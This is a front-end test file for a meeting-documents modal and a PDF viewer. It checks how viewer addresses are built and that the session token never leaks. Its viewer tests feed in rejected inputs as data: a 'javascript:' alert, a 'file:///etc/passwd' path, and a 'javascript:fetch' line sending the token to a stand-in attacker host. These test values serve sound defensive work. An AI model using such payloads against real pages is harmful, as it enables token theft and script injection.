// @vitest-environment jsdom
import { cleanup, fireEvent, render, screen } from "@testing-library/react";
import { afterEach, describe, expect, it, vi } from "vitest";
import { AppConfig } from "../../../common/config/appConfig";
import { meetingFileUrl } from "../../../common/config/urls";
import type { MeetingFile } from "../../state/meetings/types";
import { fileServiceAddress } from "../shared/fileService.test-helper";
import { MeetingDocuments } from "./MeetingDocuments";
import { PDFViewer } from "./PDFViewer";

vi.mock("../../i18n/translator", () => ({ translator: (key: string) => key }));

afterEach(cleanup);

const order: MeetingFile = {
  idUrlFichero: 1,
  urlFichero: meetingFileUrl({ idFichero: 5 }),
  esOrdenDelDia: true,
};
const files: MeetingFile[] = [
  { idUrlFichero: 2, urlFichero: meetingFileUrl({ idFichero: 6 }), descripcion: "Acta" },
  { idUrlFichero: 3, urlFichero: "http://f/anexo.pdf" },
  { idUrlFichero: 4, descripcion: "Sin dirección" },
];

const renderDocuments = (props: Partial<Parameters<typeof MeetingDocuments>[0]> = {}) =>
  render(
    <MeetingDocuments
      show
      ordenDelDia={order}
      arrayUrlFicherosObj={files}
      TOKEN="T&k=1"
      idPersona={12}
      meetingName="Junta"
      logo="http://f/logo.png"
      handleCloseModal={vi.fn()}
      {...props}
    />,
  );
const openItem = (index: number) => fireEvent.click(screen.getAllByText("MSG_ver")[index]);
const frame = () => document.querySelector("iframe");
/** The document address the viewer page is asked to fetch. */
const fileOfFrame = () => {
  const source = new URL(frame()?.getAttribute("src") ?? "");
  expect(`${source.origin}${source.pathname}`).toBe(AppConfig.pdfViewerURL);
  expect([...source.searchParams.keys()]).toEqual(["file"]);
  return source.searchParams.get("file") as string;
};

describe("meeting documents", () => {
  it("lists the order of the day first, without delete buttons, under the meeting's name", () => {
    renderDocuments();
    expect(screen.getByRole("dialog", { name: "MVL_documentos" })).toBeTruthy();
    expect(screen.getByText("Junta")).toBeTruthy();
    expect(screen.getAllByTestId("document-item").map((i) => i.querySelector("span")?.textContent)).toEqual([
      "MSG_orden_del_dia",
      "Acta",
      "http://f/anexo.pdf",
      "Sin dirección",
    ]);
    expect(screen.queryByText("MSG_eliminar")).toBeNull();
  });

  it.each([
    [null, null],
    [null, []],
  ])("shows no files for order %j and documents %j", (ordenDelDia, arrayUrlFicherosObj) => {
    renderDocuments({ ordenDelDia, arrayUrlFicherosObj });
    expect(screen.getByText("MVL_no_hay_archivos")).toBeTruthy();
  });

  it("opens the viewer with this user's download address, encoded as the viewer's file value", () => {
    renderDocuments();
    openItem(0);
    expect(screen.getByRole("dialog", { name: "MSG_orden_del_dia" })).toBeTruthy();
    const file = new URL(fileOfFrame());
    expect(`${file.origin}${file.pathname}`).toBe(fileServiceAddress("/ficheros_getFile"));
    expect([...file.searchParams]).toEqual([
      ["idFichero", "5"],
      ["idPersona", "12"],
      ["download", "0"],
      ["getPreview", "0"],
      ["TOKEN", "T"],
      // The "&" in the token is the document address's own business; it never reaches the viewer's query.
      ["k", "1"],
    ]);
    expect(frame()?.getAttribute("src")).toContain(encodeURIComponent(fileOfFrame()));
  });

  it("titles a nameless document 'see file', replaces the source on another document, closes back to the list", () => {
    renderDocuments();
    openItem(2);
    expect(screen.getByRole("dialog", { name: "MSG_ver_archivo" })).toBeTruthy();
    expect(fileOfFrame()).toBe("http://f/anexo.pdf");
    fireEvent.click(screen.getAllByTitle("MSG_cerrar")[1]);
    expect(frame()).toBeNull();
    openItem(1);
    expect(screen.getByRole("dialog", { name: "Acta" })).toBeTruthy();
    expect(fileOfFrame()).toContain("idFichero=6");
  });

  it("shows the error text for a document without an address", () => {
    renderDocuments();
    openItem(3);
    expect(frame()).toBeNull();
    expect(screen.getByText("MSG_se_ha_producido_un_error")).toBeTruthy();
  });
});

describe("PDF viewer", () => {
  /** The viewer of a logged-in user, whose token must reach no other host than the file service. */
  const viewWithSession = (urlFichero: string) =>
    render(
      <PDFViewer
        show
        urlFichero={urlFichero}
        TOKEN="secret-token"
        idPersona={12}
        handleCloseModal={vi.fn()}
      />,
    );

  it.each(["javascript:alert(1)", "file:///etc/passwd", "data:application/pdf;base64,AA", "/relative.pdf"])(
    "does not hand %s to the viewer page",
    (urlFichero) => {
      render(<PDFViewer show urlFichero={urlFichero} handleCloseModal={vi.fn()} />);
      expect(frame()).toBeNull();
      expect(screen.getByText("MSG_se_ha_producido_un_error")).toBeTruthy();
    },
  );

  it("views a document kept elsewhere without the session token or the person id", () => {
    const urlFichero = "https://docs.elsewhere.example/get?id=9&idPersona___idPersona__&TOKEN=__TOKEN__";
    viewWithSession(urlFichero);
    expect(fileOfFrame()).toBe("https://docs.elsewhere.example/get?id=9&idPersona&TOKEN=");
    expect(frame()?.getAttribute("src")).not.toContain("secret-token");
  });

  it.each([
    "javascript:fetch('//evil.example/?t=__TOKEN__')",
    "ftp://files.example/a.pdf?TOKEN=__TOKEN__",
    "__TOKEN__",
  ])("shows the error text for %s, the token nowhere in the page", (urlFichero) => {
    const { container } = viewWithSession(urlFichero);
    expect(frame()).toBeNull();
    expect(screen.getByText("MSG_se_ha_producido_un_error")).toBeTruthy();
    expect(container.ownerDocument.body.innerHTML).not.toContain("secret-token");
  });

  it("redraws on a new address or open state, not on a new name alone", () => {
    const close = vi.fn();
    const view = render(<PDFViewer show urlFichero="http://f/a.pdf" filename="A" handleCloseModal={close} />);
    view.rerender(<PDFViewer show urlFichero="http://f/a.pdf" filename="B" handleCloseModal={close} />);
    expect(screen.getByRole("dialog", { name: "A" })).toBeTruthy();
    view.rerender(<PDFViewer show urlFichero="http://f/b.pdf" filename="B" handleCloseModal={close} />);
    expect(screen.getByRole("dialog", { name: "B" })).toBeTruthy();
    expect(fileOfFrame()).toBe("http://f/b.pdf");
    fireEvent.click(screen.getByTitle("MSG_cerrar"));
    expect(close).toHaveBeenCalledTimes(1);
  });
});
